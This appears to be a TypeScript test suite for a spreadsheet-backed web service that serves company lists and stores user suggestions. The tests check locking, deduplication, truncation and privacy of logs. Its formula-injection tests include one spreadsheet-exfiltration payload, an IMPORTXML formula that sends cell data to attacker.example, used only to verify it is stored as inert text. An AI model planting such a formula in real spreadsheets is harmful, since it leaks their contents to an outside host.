import assert from 'node:assert/strict';
import { beforeEach, describe, it } from 'node:test';

import { BODY_LIMIT_BYTES, entryBodyBytes } from '../../contract/body';
import { checkCompanyList } from '../../contract/company';
import { type SuggestionEntry } from '../../contract/entry';
import { createEndpoints, type Endpoints } from './handlers';
import { LOCK_WAIT_MS } from './sheets';
import { CELL_LIMIT, LIST_HEADER, LOG, LOG_HEADER, LOG_LIST_SIZE, readLogRow } from './layout';
import type { Range, WebRequest } from './platform';
import { createStandIn, jsonOf, type StandInPlatform, type StandInSheet } from '../test/standIn';

const RECEIVED = new Date('2025-03-07T04:05:02.000Z');

let platform: StandInPlatform;
let endpoints: Endpoints;
let warnings: string[];

function sheet(name: string): StandInSheet {
  const found = platform.book.getSheetByName(name);
  assert.ok(found, `no sheet ${name}`);
  return found;
}

function get(pathInfo?: string): unknown {
  return jsonOf(endpoints.doGet({ pathInfo }));
}

function request(body: unknown, pathInfo = 'suggestions'): WebRequest {
  return {
    pathInfo,
    postData: {
      contents: typeof body === 'string' ? body : JSON.stringify(body),
      type: 'application/json',
    },
  };
}

function post(body: unknown, pathInfo = 'suggestions'): unknown {
  return jsonOf(endpoints.doPost(request(body, pathInfo)));
}

/** Every row of the log read back whole, as the operator's export of the sheet has it. */
function exported(): SuggestionEntry[] {
  const log = sheet('suggestions');
  const rows: SuggestionEntry[] = [];
  for (let row = 2; row <= log.getLastRow(); row++) {
    const reading = readLogRow(log.rowValues(row));
    if (reading.ok) rows.push(reading.value.entry);
  }
  return rows;
}

function entry(change: Partial<SuggestionEntry> = {}): SuggestionEntry {
  return {
    suggestion: 'Please add water brands',
    userName: 'Hamza',
    rating: 5,
    timestamp: '2025-03-07T09:05:02.045',
    ...change,
  };
}

beforeEach(() => {
  platform = createStandIn();
  warnings = [];
  endpoints = createEndpoints(platform, {
    now: () => RECEIVED,
    warn: (line) => warnings.push(line),
  });
  endpoints.setup();
  platform.trail.length = 0;
});

describe('GET of a list', () => {
  it('serves each row below the header as one company, in the order of the sheet', () => {
    sheet('drinks').type(
      [
        ['Fizzwick Cola', 'https://logos.example/1.png', 'Soda', 'First reason\nSecond reason'],
        ['Glacivale', '', '', ''],
        ['Fizzwick Cola', '', 'Other', 'Listed twice on purpose'],
      ],
      2,
    );
    const list = get('drinks');
    assert.deepEqual(list, [
      {
        name: 'Fizzwick Cola',
        logo: 'https://logos.example/1.png',
        category: 'Soda',
        reasons: ['First reason', 'Second reason'],
      },
      // Empty cells are missing keys: the drinks page shows "Unknown" for this category.
      { name: 'Glacivale', logo: null, category: null, reasons: [] },
      {
        name: 'Fizzwick Cola',
        logo: null,
        category: 'Other',
        reasons: ['Listed twice on purpose'],
      },
    ]);
    assert.deepEqual(checkCompanyList(list), []);
    assert.deepEqual(get('tech'), []);
  });

  it('keeps what the operator types as text once the sheets are set up', () => {
    sheet('tech').type([['7', '', '2024', 'TRUE']], 2);
    assert.deepEqual(get('tech'), [{ name: '7', logo: null, category: '2024', reasons: ['TRUE'] }]);
  });

  it('leaves out a row that would spoil the list for every phone, and says which', () => {
    const tech = sheet('tech');
    tech.type([['Good one', '', 'Phones', 'A reason']], 2);
    tech.type([['', '', '', '']], 3);
    // A sheet that was not set up by the script parses what is typed in: these become a
    // number, a truth value and a date.
    tech.type([['', '', '', '']], 4);
    for (const column of [1, 2, 3, 4]) tech.getRange(5, column, 3, 1).setNumberFormat('');
    tech.type(
      [
        ['404', '', '', ''],
        ['Acme', 'false', '', ''],
      ],
      5,
    );
    tech.getRange(7, 1, 1, 4).setValues([['Dated', '', new Date(0), '']]);
    tech.type([['Good two', '', '', '']], 8);

    const list = get('tech') as { name: string }[];
    assert.deepEqual(
      list.map((company) => company.name),
      ['Good one', 'Good two'],
    );
    assert.deepEqual(warnings, [
      'tech row 5 left out: the name cell holds a number, not text',
      'tech row 6 left out: the logo cell holds true or false, not text',
      'tech row 7 left out: the category cell holds a date, not text',
    ]);
    assert.deepEqual(checkCompanyList(list), []);
  });

  it('answers with JSON', () => {
    const output = endpoints.doGet({ pathInfo: 'drinks' });
    assert.deepEqual(jsonOf(output), []);
  });
});

describe('routing and failures', () => {
  const paths: { name: string; pathInfo: string | undefined; served: boolean }[] = [
    { name: 'the drinks list', pathInfo: 'drinks', served: true },
    { name: 'a slash after the name', pathInfo: 'tech/', served: true },
    { name: 'the bare address', pathInfo: undefined, served: false },
    { name: 'an empty path', pathInfo: '', served: false },
    { name: 'a name in other letter case', pathInfo: 'Drinks', served: false },
    { name: 'a longer path', pathInfo: 'drinks/extra', served: false },
    { name: 'an unknown name', pathInfo: 'admin', served: false },
  ];
  for (const { name, pathInfo, served } of paths) {
    it(`GET of ${name} ${served ? 'is served' : 'is answered with an error object'}`, () => {
      const answer = get(pathInfo);
      if (served) assert.ok(Array.isArray(answer));
      else assert.match((answer as { error: string }).error, /\/exec\/drinks, \/exec\/tech/);
    });
  }

  it('answers a missing sheet or an unbound script with an error object, not an exception', () => {
    platform.book.sheets.delete('drinks');
    assert.match(
      (get('drinks') as { error: string }).error,
      /No sheet named "drinks".*setupCorvantis/,
    );
    platform.bound = false;
    assert.match((get('tech') as { error: string }).error, /not bound/);
    assert.match((post(entry()) as { error: string }).error, /not bound/);
  });

  it('answers a failing spreadsheet with an error object', () => {
    const tech = sheet('tech');
    tech.type([['A', '', '', '']], 2);
    tech.getRange = () => {
      throw new Error('Service Spreadsheets timed out');
    };
    assert.deepEqual(get('tech'), { error: 'Service Spreadsheets timed out' });
  });
});

describe('POST of a suggestion', () => {
  it('appends one row per entry and lists it back with the four keys', () => {
    assert.deepEqual(post(entry()), { ok: true });
    assert.deepEqual(post(entry({ suggestion: 'Second', userName: '', rating: 0 })), { ok: true });
    const log = sheet('suggestions');
    assert.deepEqual(log.rowValues(1), [...LOG_HEADER]);
    assert.deepEqual(log.rowValues(2), [
      '2025-03-07T04:05:02.000Z',
      5,
      'Hamza',
      'Please add water brands',
      '2025-03-07T09:05:02.045',
    ]);
    assert.deepEqual(get('suggestions'), [
      entry({ suggestion: 'Second', userName: '', rating: 0 }),
      entry(),
    ]);
  });

  const formulaLike = [
    '=1+1',
    '=IMPORTXML("https://attacker.example/?q="&A1,"//a")',
    '+44 20 7946 0000',
    '-1',
    '@SUM(A1:A9)',
    '0123',
    'TRUE',
    "'=quoted",
  ];
  for (const text of formulaLike) {
    it(`stores ${JSON.stringify(text)} as that very text, never as a formula or a number`, () => {
      const posted = entry({ suggestion: text, userName: text, timestamp: '=NOW()' });
      assert.deepEqual(post(posted), { ok: true });
      const log = sheet('suggestions');
      assert.deepEqual(log.formulaCells(), []);
      for (const column of [LOG.userName, LOG.suggestion, LOG.timestamp]) {
        assert.equal(log.cell(2, column).value, column === LOG.timestamp ? '=NOW()' : text);
        assert.equal(log.cell(2, column).format, '@');
      }
      assert.deepEqual(get('suggestions'), [posted]);
    });
  }

  const acrossCells: { name: string; change: Partial<SuggestionEntry>; cells: number[] }[] = [
    { name: 'a suggestion', change: { suggestion: 'r'.repeat(CELL_LIMIT + 7) }, cells: [2, 1] },
    { name: 'a name', change: { userName: 'n'.repeat(CELL_LIMIT + 1) }, cells: [1, 2] },
  ];
  for (const { name, change, cells } of acrossCells) {
    it(`keeps ${name} longer than a cell whole across the cells after the row`, () => {
      assert.deepEqual(post(entry(change)), { ok: true });
      const log = sheet('suggestions');
      assert.equal(log.getLastColumn(), LOG.continued);
      assert.deepEqual(
        [log.cell(2, LOG.suggestionCells).value || 1, log.cell(2, LOG.userNameCells).value || 1],
        cells,
      );
      assert.equal(log.cell(2, LOG.cutFrom).value, '', 'not cut');
      assert.deepEqual(log.formulaCells(), []);
      assert.deepEqual(exported(), [entry(change)]);
    });
  }

  it('stores a 5 MB suggestion cut to the cap and marked so, and lists 500 characters', () => {
    const suggestion = 'ر'.repeat(2_500_000);
    const posted = entry({ suggestion });
    assert.deepEqual(post(posted), { ok: true });
    const log = sheet('suggestions');
    // Two cells of suggestion at most: the row stays a row, not a hundred columns.
    assert.ok(log.getLastColumn() <= LOG.continued, `${log.getLastColumn()} columns`);
    assert.equal(log.cell(2, LOG.cutFrom).value, entryBodyBytes(posted));
    const [stored] = exported();
    assert.ok(entryBodyBytes(stored!) <= BODY_LIMIT_BYTES);
    assert.ok(suggestion.startsWith(stored!.suggestion) && stored!.suggestion.length > 30_000);
    assert.deepEqual(get('suggestions'), [entry({ suggestion: `${'ر'.repeat(500)}…` })]);
  });

  it('lists a long name cut to 60 characters; the row keeps it whole', () => {
    const userName = 'ن'.repeat(61);
    post(entry({ userName }));
    assert.deepEqual(get('suggestions'), [entry({ userName: `${'ن'.repeat(60)}…` })]);
    assert.equal(sheet('suggestions').cell(2, LOG.userName).value, userName);
  });

  it('takes a suggestion of byte-order marks, which the app sends', () => {
    assert.deepEqual(post(entry({ suggestion: '\ufeff' })), { ok: true });
    assert.deepEqual(get('suggestions'), [entry({ suggestion: '\ufeff' })]);
  });

  it('grows the sheet by a row when its grid is full', () => {
    const log = sheet('suggestions');
    log.maxRows = 1;
    assert.deepEqual(post(entry()), { ok: true });
    assert.equal(log.getMaxRows(), 2);
    assert.deepEqual(get('suggestions'), [entry()]);
  });

  const refused: { name: string; body: unknown; pathInfo?: string; error: RegExp }[] = [
    { name: 'a body that is not JSON', body: '{"suggestion":', error: /not JSON/ },
    { name: 'a rating of 9', body: entry({ rating: 9 }), error: /refused/ },
    { name: 'a blank suggestion', body: entry({ suggestion: '   ' }), error: /refused/ },
    {
      name: 'a suggestion of next-line breaks',
      body: entry({ suggestion: '\u0085\u2028' }),
      error: /refused/,
    },
    { name: 'an entry without a rating', body: { suggestion: 'x' }, error: /refused/ },
    { name: 'an array of entries', body: [entry()], error: /refused/ },
    { name: 'a post to a list', body: entry(), pathInfo: 'drinks', error: /takes no posts/ },
    { name: 'a post to the bare address', body: entry(), pathInfo: '', error: /No endpoint/ },
  ];
  for (const { name, body, pathInfo, error } of refused) {
    it(`refuses ${name} and writes nothing`, () => {
      const answer = post(body, pathInfo) as { ok: boolean; error: string };
      assert.equal(answer.ok, false);
      assert.match(answer.error, error);
      assert.equal(sheet('suggestions').getLastRow(), 1);
      assert.deepEqual(
        platform.trail.filter((line) => line.startsWith('write') || line === 'lock'),
        [],
      );
    });
  }

  it('refuses a post without a body', () => {
    const answer = jsonOf(endpoints.doPost({ pathInfo: 'suggestions' }));
    assert.deepEqual(answer, { ok: false, error: 'The post has no body' });
  });
});

describe('the execution log of posts not stored', () => {
  const SECRET = 'Private words ہمارے';
  const failures: {
    name: string;
    set?: () => void;
    body?: unknown;
    pathInfo?: string;
    why: RegExp;
  }[] = [
    {
      name: 'the lock not had',
      set: () => (platform.lockKeptElsewhere = true),
      why: /Too many suggestions at once/,
    },
    {
      name: 'a missing sheet',
      set: () => platform.book.sheets.delete('suggestions'),
      why: /No sheet named "suggestions"/,
    },
    {
      name: 'a write that fails',
      set: () => {
        const log = sheet('suggestions');
        const realGetRange = log.getRange.bind(log);
        log.getRange = (row, column, rows, columns): Range => {
          if (row > 1) throw new Error('Service Spreadsheets failed');
          return realGetRange(row, column, rows, columns);
        };
      },
      why: /Service Spreadsheets failed/,
    },
    { name: 'a refused entry', body: entry({ suggestion: SECRET, rating: 9 }), why: /rating/ },
    { name: 'a body that is not JSON', body: `{"suggestion":"${SECRET}"`, why: /not JSON/ },
    { name: 'a post to a list', pathInfo: 'tech', why: /takes no posts/ },
  ];
  for (const { name, set, body, pathInfo, why } of failures) {
    it(`tells the time, the size and the reason of ${name}, never the text`, () => {
      set?.();
      const posted = body ?? entry({ suggestion: SECRET });
      const contents = typeof posted === 'string' ? posted : JSON.stringify(posted);
      const answer = post(posted, pathInfo) as { ok: boolean };
      assert.equal(answer.ok, false);
      assert.equal(warnings.length, 1, warnings.join('\n'));
      const [line] = warnings;
      assert.ok(line!.startsWith('Suggestion not stored: 2025-03-07T04:05:02.000Z, '), line);
      assert.ok(line!.includes(`, ${Buffer.byteLength(contents)} bytes: `), line);
      assert.match(line!, why);
      assert.ok(!line!.includes('Private') && !line!.includes('ہمارے'), line);
    });
  }

  it('writes nothing for a post that is stored, or stored before', () => {
    assert.deepEqual(post(entry()), { ok: true });
    assert.deepEqual(post(entry()), { ok: true });
    assert.deepEqual(warnings, []);
  });
});

describe('the script lock around an append', () => {
  it('chooses the row, writes it and flushes it while holding the lock', () => {
    post(entry({ suggestion: 'x'.repeat(CELL_LIMIT + 1) }));
    const trail = platform.trail;
    const lock = trail.indexOf('lock');
    const unlock = trail.indexOf('unlock');
    assert.ok(lock >= 0 && unlock > lock, trail.join('\n'));
    assert.equal(trail.lastIndexOf('unlock'), unlock, 'locked once');
    assert.equal(trail.indexOf('last row of suggestions', lock) > lock, true);
    const writes = trail.flatMap((line, index) => (line.startsWith('write') ? [index] : []));
    assert.ok(writes.length > 0);
    assert.ok(
      writes.every((index) => index > lock && index < unlock),
      trail.join('\n'),
    );
    assert.equal(trail[unlock - 1], 'flush');
    // The fixed cells land last: a reader that comes in between finds an incomplete row.
    assert.equal(trail[unlock - 2], 'write suggestions!A2:A2');
  });

  it('stores nothing when another post keeps the lock past the wait', () => {
    platform.lockKeptElsewhere = true;
    assert.deepEqual(post(entry()), {
      ok: false,
      error: 'Too many suggestions at once; nothing was stored',
    });
    assert.equal(sheet('suggestions').getLastRow(), 1);
    platform.lockKeptElsewhere = false;
    assert.deepEqual(post(entry()), { ok: true });
  });

  it('waits long enough for 29 posts ahead, at the 30 executions the platform runs at once', () => {
    // An append writes one row of at most 64 KiB: a few seconds; 10 s is well above it.
    const longestAppendMs = 10_000;
    platform.lockHoldsAhead = Array.from({ length: 29 }, () => longestAppendMs);
    assert.deepEqual(post(entry()), { ok: true });
    assert.ok(LOCK_WAIT_MS + longestAppendMs <= 6 * 60_000, 'inside the 6-minute run limit');
  });

  it('lets go of the lock when a write fails, so later posts still get through', () => {
    const log = sheet('suggestions');
    const realGetRange = log.getRange.bind(log);
    let calls = 0;
    log.getRange = (row, column, rows, columns): Range => {
      calls += 1;
      if (calls === 3) throw new Error('Service Spreadsheets failed');
      return realGetRange(row, column, rows, columns);
    };
    assert.deepEqual(post(entry()), { ok: false, error: 'Service Spreadsheets failed' });
    assert.equal(platform.trail.at(-1), 'unlock');
    log.getRange = realGetRange;
    assert.deepEqual(post(entry({ suggestion: 'After the failure' })), { ok: true });
    assert.deepEqual(
      (get('suggestions') as SuggestionEntry[]).map((listed) => listed.suggestion),
      ['After the failure'],
    );
  });

  it('gives every post a row of its own, in the order they came', () => {
    for (let n = 1; n <= 30; n++) post(entry({ suggestion: `Post ${n}`, rating: n % 6 }));
    const log = sheet('suggestions');
    for (let n = 1; n <= 30; n++) {
      assert.equal(log.cell(n + 1, LOG.suggestion).value, `Post ${n}`);
      assert.equal(log.cell(n + 1, LOG.rating).value, n % 6);
    }
    assert.equal(log.getLastRow(), 31);
  });
});

describe('repeats and hidden rows', () => {
  function endpointsAt(ms: number): Endpoints {
    return createEndpoints(platform, { now: () => new Date(RECEIVED.getTime() + ms) });
  }

  it('stores the same entry posted again within 60 s once, and answers ok', () => {
    const rows: [string, number, Partial<SuggestionEntry>, number][] = [
      ['a retry just inside the window', 59_999, {}, 2],
      ['another entry', 1000, { rating: 1 }, 3],
      ['the same entry once the window is over', 60_000, {}, 4],
    ];
    assert.deepEqual(post(entry()), { ok: true });
    for (const [label, ms, change, lastRow] of rows) {
      assert.deepEqual(jsonOf(endpointsAt(ms).doPost(request(entry(change)))), { ok: true });
      assert.equal(sheet('suggestions').getLastRow(), lastRow, label);
    }
  });

  it('compares entries as posted: one longer than the cap is not the one it starts with', () => {
    const room = BODY_LIMIT_BYTES - entryBodyBytes(entry({ suggestion: '' }));
    const whole = entry({ suggestion: 'a'.repeat(room) });
    assert.equal(entryBodyBytes(whole), BODY_LIMIT_BYTES);
    const longer = entry({ suggestion: `${whole.suggestion}b` });
    assert.deepEqual(post(whole), { ok: true });
    assert.deepEqual(post(longer), { ok: true });
    const log = sheet('suggestions');
    assert.equal(log.getLastRow(), 3, 'the longer one is stored too');
    assert.equal(log.cell(3, LOG.cutFrom).value, BODY_LIMIT_BYTES + 1);
    // A retry of a cut entry cannot be told from another with the same start: stored again.
    assert.deepEqual(post(longer), { ok: true });
    assert.equal(log.getLastRow(), 4);
    // The whole one is still known as itself.
    assert.deepEqual(post(whole), { ok: true });
    assert.equal(log.getLastRow(), 4);
  });

  it('never lists a row the operator hid, and lists it again once the cell is cleared', () => {
    for (const suggestion of ['kind', 'abusive', 'also kind']) post(entry({ suggestion }));
    const log = sheet('suggestions');
    log.type([['x']], 3);
    const hiddenCell = () => log.getRange(3, LOG.hidden, 1, 1);
    hiddenCell().setValues([['yes']]);
    const texts = () => (get('suggestions') as SuggestionEntry[]).map((e) => e.suggestion);
    assert.deepEqual(texts(), ['also kind', 'kind']);
    hiddenCell().setValues([['']]);
    assert.deepEqual(texts(), ['also kind', 'abusive', 'kind']);
  });

  it('upgrades a log of the first layout, keeping its long rows whole', () => {
    const first = createStandIn();
    const book = first.book;
    const log = book.insertSheet('suggestions');
    const oldHeader = [...LOG_HEADER.slice(0, 7), 'continued'];
    log.type([oldHeader]);
    const long = 'a'.repeat(CELL_LIMIT + 3);
    // A row as the first layout wrote it: the rest of the suggestion in column H.
    log.type(
      [
        [
          '2025-03-07T00:00:00.000Z',
          2,
          'Old',
          long.slice(0, CELL_LIMIT),
          'ts',
          2,
          '',
          long.slice(CELL_LIMIT),
        ],
      ],
      2,
    );
    for (const column of [4, 8]) log.getRange(2, column, 1, 1).setNumberFormat('@');
    const upgraded = createEndpoints(first, { now: () => RECEIVED });
    const old = { suggestion: long, userName: 'Old', rating: 2, timestamp: 'ts' };
    assert.deepEqual(jsonOf(upgraded.doGet({ pathInfo: 'suggestions' })), [
      { ...old, suggestion: `${'a'.repeat(500)}…` },
    ]);
    assert.deepEqual(log.rowValues(1), [...LOG_HEADER]);
    assert.deepEqual(readLogRow(log.rowValues(2)), {
      ok: true,
      value: { entry: old, received: '2025-03-07T00:00:00.000Z', hidden: false },
    });
    assert.deepEqual(jsonOf(upgraded.doPost(request(entry()))), { ok: true });
    assert.deepEqual(
      upgraded.setup().filter((line) => line.includes('Added')),
      [],
    );
  });
});

describe('GET of the suggestions', () => {
  it(`lists the ${LOG_LIST_SIZE} newest entries, newest first`, () => {
    for (let n = 1; n <= 60; n++) post(entry({ suggestion: `Post ${n}` }));
    const listed = (get('suggestions') as SuggestionEntry[]).map((e) => e.suggestion);
    assert.equal(listed.length, LOG_LIST_SIZE);
    assert.equal(listed[0], 'Post 60');
    assert.equal(listed.at(-1), 'Post 11');
  });

  it('reads further up past rows the app could not show', () => {
    for (let n = 1; n <= 55; n++) post(entry({ suggestion: `Post ${n}` }));
    const log = sheet('suggestions');
    log.clearRow(56); // Post 55
    log.getRange(50, LOG.rating, 1, 1).setValues([['lots']]); // Post 49
    log.getRange(20, LOG.suggestion, 1, 1).setValues([[12]]); // Post 19
    const listed = (get('suggestions') as SuggestionEntry[]).map((e) => e.suggestion);
    assert.equal(listed.length, LOG_LIST_SIZE);
    assert.equal(listed[0], 'Post 54');
    assert.ok(!listed.includes('Post 49') && !listed.includes('Post 19'));
    assert.equal(listed.at(-1), 'Post 3');
  });

  it('lists an empty log as an empty array', () => {
    assert.deepEqual(get('suggestions'), []);
  });
});

describe('setup and the list check', () => {
  it('makes the three sheets with their headers, and a second run changes nothing', () => {
    const fresh = createStandIn();
    const made = createEndpoints(fresh).setup();
    assert.deepEqual([...fresh.book.sheets.keys()], ['drinks', 'tech', 'suggestions']);
    assert.equal(made.filter((line) => line.startsWith('Made')).length, 3);
    const drinks = fresh.book.getSheetByName('drinks');
    assert.deepEqual(drinks?.rowValues(1), [...LIST_HEADER]);
    assert.equal(drinks?.frozenRows, 1);
    assert.equal(drinks?.cell(900, 4).format, '@');

    drinks?.type([['Kept', '', '', '']], 2);
    fresh.trail.length = 0;
    assert.deepEqual(createEndpoints(fresh).setup(), [
      'The sheets drinks, tech and suggestions are ready.',
    ]);
    assert.deepEqual(drinks?.rowValues(2), ['Kept']);
    assert.deepEqual(
      fresh.trail.filter((line) => line.startsWith('write')),
      [],
    );
  });

  it('leaves a sheet that already holds rows as it is', () => {
    const fresh = createStandIn();
    fresh.book.insertSheet('tech').type([['Company pasted into row 1', '', '', '']]);
    createEndpoints(fresh).setup();
    assert.deepEqual(fresh.book.getSheetByName('tech')?.rowValues(1), [
      'Company pasted into row 1',
    ]);
  });

  it('tells the operator what each list serves and which rows it leaves out', () => {
    const drinks = sheet('drinks');
    drinks.type(
      [
        ['A', '', '', ''],
        ['B', '', '', ''],
      ],
      2,
    );
    drinks
      .getRange(3, 1, 1, 1)
      .setNumberFormat('')
      .setValues([[3]]);
    platform.book.sheets.delete('tech');
    assert.deepEqual(endpoints.checkLists(), [
      'drinks row 3 left out: the name cell holds a number, not text',
      'drinks: 1 companies served, 1 rows left out',
      'tech: No sheet named "tech": run setupCorvantis once',
    ]);
  });
});
